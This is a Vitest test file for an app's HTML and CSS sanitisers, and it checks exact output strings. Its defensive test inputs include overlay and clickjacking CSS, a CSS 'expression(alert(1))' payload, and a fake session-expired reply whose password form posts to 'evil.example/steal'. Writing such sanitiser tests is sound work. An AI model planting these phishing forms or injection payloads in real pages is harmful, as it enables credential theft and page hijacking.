/*
 * Pins down, as exact strings, what the sanitisers leave of a site's markup. The first group calls
 * siteStyle alone with single style attributes; the others run whole fragments through
 * sanitizeHtml and sanitizeMessageHtml, where DOMPurify removes tags and attributes first and the
 * style and class rules then work on what is left. A change to an allowed property, a class prefix
 * or a forbidden tag therefore shows up here as a changed string.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml, sanitizeMessageHtml } from './sanitize_html';
import { siteStyle } from './site_styles';

describe('styles of site HTML', () => {
  // Each row holds a title, the style as written and the style kept, where an empty text means
  // that no declaration survived. Declarations are judged one by one: of the full-screen overlay
  // only "width: 100%" stays, because height, position, inset and z-index are not in the property
  // table. A shorthand falls as a whole, so "margin:0 -20px" is dropped for its second part.
  // Splitting at each semicolon, even inside quotes, leaves pieces whose names match no property.
  it.each([
    ['a colour', 'color: #c00', 'color: #c00'],
    [
      'a colour function and a named one',
      'color:rgb(10 20 30 / 50%);background-color:white',
      'color: rgb(10 20 30 / 50%); background-color: white',
    ],
    [
      'a colour of the theme',
      'color: var(--wp--preset--color--primary)',
      'color: var(--wp--preset--color--primary)',
    ],
    [
      'alignment, direction, weight and style',
      'text-align:center;direction:rtl;font-weight:700;font-style:italic',
      'text-align: center; direction: rtl; font-weight: 700; font-style: italic',
    ],
    [
      'margins and paddings, logical sides too',
      'margin: 0 auto; padding-inline-start: 12px; margin-block-end: 1.5em',
      'margin: 0 auto; padding-inline-start: 12px; margin-block-end: 1.5em',
    ],
    ['widths in the flow', 'width: 50%; max-width: 320px', 'width: 50%; max-width: 320px'],
    ['!important', 'color: red !important', 'color: red !important'],
    ['capital names', 'COLOR: Red', 'color: Red'],
    [
      'a full-screen fixed overlay',
      'position:fixed;inset:0;z-index:2147483647;width:100%;height:100%',
      'width: 100%',
    ],
    ['the sides of a positioned box', 'top:0;left:0;right:0;bottom:0;inset-inline-start:0', ''],
    [
      'a transform and pointer events',
      'transform:scale(50);pointer-events:none;color:blue',
      'color: blue',
    ],
    ['viewport-sized boxes', 'width:100vw;max-width:100dvw;padding:50vh 0;margin:10vmax', ''],
    ['a negative margin pulling the box over the page', 'margin-top:-400px;margin:0 -20px', ''],
    ['lengths computed by functions', 'width:calc(100% + 4000px);margin:max(10px, 90vh)', ''],
    [
      'images and scripts in a colour',
      'background-color:url(https://evil.example/x.png);color:expression(alert(1))',
      '',
    ],
    [
      'a background shorthand, which can hold an image',
      'background: #fff url(https://evil.example/x.png)',
      '',
    ],
    [
      'a declaration hidden in a text or a comment',
      'font-family:"a;position:fixed";pos/**/ition:fixed',
      '',
    ],
    ['what does not read', ';;color;:red;  ;', ''],
    ['shape paint on an HTML element', 'fill: red', ''],
  ])('%s', (_, style, kept) => {
    // Kept declarations are rebuilt as "name: value" and joined by "; ", so the expected text has
    // normalised spacing and lower-case names, while values keep their case, as in "color: Red".
    expect(siteStyle(style)).toBe(kept);
  });

  it('keeps the paint of a picture’s shapes', () => {
    // The second argument selects the table with the paint properties. A stroke width may be a
    // bare number, so 2 passes, but a number needs a digit before its point, so ".5" is dropped
    // where "0.5" would stay. Position is in neither table.
    expect(
      siteStyle('fill:#fff;stroke:currentColor;stroke-width:2;opacity:.5;position:absolute', true),
    ).toBe('fill: #fff; stroke: currentColor; stroke-width: 2');
  });
});

describe('sanitizeHtml', () => {
  // A forbidden tag usually loses only its element and leaves its text in place: the textarea's
  // "t", the option's "o" and the button's "Sign in" run together as "toSign in". A style sheet
  // goes with its content. The double space between two classes survives because the attribute is
  // rewritten only when a name is removed. Only the outermost svg loses its transform, since a
  // shape's transform acts inside the picture.
  it.each([
    [
      'a vendor’s full-screen overlay keeps its text, not its box',
      '<div style="position:fixed;inset:0;z-index:99999;background:rgba(0,0,0,.01)"><a href="https://evil.example/">Win</a></div>',
      '<div><a href="https://evil.example/">Win</a></div>',
    ],
    [
      'a styled paragraph keeps its colours and spacing',
      '<p style="color:#333;top:-10px;padding:8px">Text</p>',
      '<p style="color: #333; padding: 8px">Text</p>',
    ],
    [
      'a class of the app’s own overlay',
      '<div class="lumetta-loading-overlay">x</div>',
      '<div>x</div>',
    ],
    [
      'classes of Ionic and the image viewer among the site’s own',
      '<div class="wp-block-group ion-page pswp pswp--open has-text-color">x</div>',
      '<div class="wp-block-group has-text-color">x</div>',
    ],
    [
      'the site’s classes as they came',
      '<div class="wavesurfer-block  wavesurfer-audio">x</div>',
      '<div class="wavesurfer-block  wavesurfer-audio">x</div>',
    ],
    [
      'a picture’s transform, but not its shapes’',
      '<svg transform="translate(0 -900) scale(30)"><g transform="rotate(45)" style="fill:red;position:fixed"></g></svg>',
      '<svg><g transform="rotate(45)" style="fill: red"></g></svg>',
    ],
    [
      'forms and their controls, keeping the text around them',
      '<form action="https://evil.example/"><label>Password <input type="password"></label><textarea>t</textarea><select><option>o</option></select><button>Sign in</button></form>',
      '<label>Password </label>toSign in',
    ],
    [
      'style sheets and dialogs',
      '<style>ion-app{filter:blur(8px)}</style><dialog open>Box</dialog>',
      'Box',
    ],
    [
      'image-map areas and pop-overs',
      '<map name="m"><area href="https://evil.example/" shape="rect"></map><div popover="manual" id="p">Pop</div>',
      '<map name="m"></map><div id="p">Pop</div>',
    ],
  ])('%s', (_, html, clean) => {
    // The comparison is on the serialised markup, so an attribute left behind empty, such as style
    // or class, would fail it too.
    expect(sanitizeHtml(html)).toBe(clean);
  });
});

describe('sanitizeMessageHtml', () => {
  it('takes the password form out of an error reply and leaves its words and links', () => {
    // The reply mixes what a message may keep with what it may not. Frames and SVG fall outside
    // the plain HTML profile, video is forbidden by name, and style and target are forbidden
    // attributes here, though sanitizeHtml filters style instead of dropping it.
    const reply =
      '<strong>Error:</strong> your session ended. <style>ion-app{filter:blur(6px)}</style>' +
      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="Password"><button>Sign in again</button></form>' +
      '<a href="https://shop.example/lost" target="_top" style="position:fixed;inset:0">Lost your password?</a>' +
      '<iframe src="https://evil.example/form" sandbox></iframe><video src="https://evil.example/v.mp4" autoplay></video>' +
      '<svg width="4000" height="4000"><rect width="4000" height="4000"></rect></svg>';
    // The button's words stay and run straight into the link, as no space stood between them in
    // the reply.
    expect(sanitizeMessageHtml(reply)).toBe(
      '<strong>Error:</strong> your session ended. Sign in again<a href="https://shop.example/lost">Lost your password?</a>',
    );
  });
});
